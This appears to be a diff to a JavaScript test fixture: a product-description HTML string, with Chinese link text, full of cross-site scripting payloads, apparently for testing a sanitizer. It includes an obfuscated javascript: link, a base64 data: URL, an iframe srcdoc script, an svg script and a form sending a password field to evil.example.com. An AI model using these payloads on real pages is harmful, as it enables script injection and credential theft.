@@ -16,7 +16,7 @@ const DESCRIPTION = `
 <a href="JaVa&#x09;script:steal()">再点</a>
 <a href="data:text/html;base64,PHNjcmlwdD4=">数据链接</a>
 <a href="https://shop.example.com/help">售后说明</a>
-<iframe src="https://evil.example.com"></iframe>
+<iframe srcdoc="<script>steal()</script>"></iframe>
 <form action="https://evil.example.com"><input name="pwd"><button>提交</button></form>
 <svg><script>steal()</script></svg>
 `
